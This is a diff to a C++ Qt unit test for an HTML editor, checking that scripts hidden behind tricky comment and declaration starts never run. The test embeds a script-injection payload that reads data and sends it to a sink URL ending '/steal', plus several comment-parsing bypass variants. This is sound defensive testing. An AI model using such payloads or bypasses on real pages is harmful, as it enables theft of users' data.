@@ -942,18 +942,20 @@ TEST_F(HtmlEdit, NoStartOfANoteLetsItsScriptRun)
             "t=x.responseText;}catch(e){}window.g_bRan=1;"
             "new Image().src='%1/steal?'+typeof kvx+encodeURIComponent(t);")
             .arg(xSink.base());
-    const QByteArray xScript = "<script>" + sSteal.toUtf8() + "</script>";
+    // A comment after the script: a pattern that reads a comment up to the first "-->" would
+    // pass over the script to there.
+    const QByteArray xScript = "<script>" + sSteal.toUtf8() + "</script><!-- -->";
     const QByteArray xBody = "<html><body><p id='p'>Body text</p></body></html>";
     const struct
     {
         const char* pszName;
         QByteArray xStart;
-        bool bShows; // the body is not swallowed by the start itself
+        bool bMet; // the engine meets the script as a script (and refuses it)
     } vStarts[] = {
         {"empty comment", "<!-->", true},
         {"empty comment with a dash", "<!--->", true},
         {"comment ended by --!>", "<!-- a --!>", true},
-        {"unclosed comment", "<!-- a ", false},
+        {"comment open up to the one after the script", "<!-- a ", false},
         {"processing instruction", "<?x a?>", true},
         {"markup declaration", "<!x a>", true},
         {"byte-order mark", kBom + "<!-->", true},
@@ -969,10 +971,10 @@ TEST_F(HtmlEdit, NoStartOfANoteLetsItsScriptRun)
             ASSERT_TRUE(openBytes(c.xStart + xScript + xBody, QLatin1String(pszName)));
             EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
             EXPECT_TRUE(js(QStringLiteral("typeof kvx === 'object'")).toBool()); // for the program's scripts
-            if (c.bShows) {
-                EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("Body text")));
-                EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
-                EXPECT_GT(countOf(QStringLiteral("Content Security Policy")), nRefused); // met and refused
+            EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("Body text")));
+            EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
+            if (c.bMet) {
+                EXPECT_GT(countOf(QStringLiteral("Content Security Policy")), nRefused);
             }
         }
     }
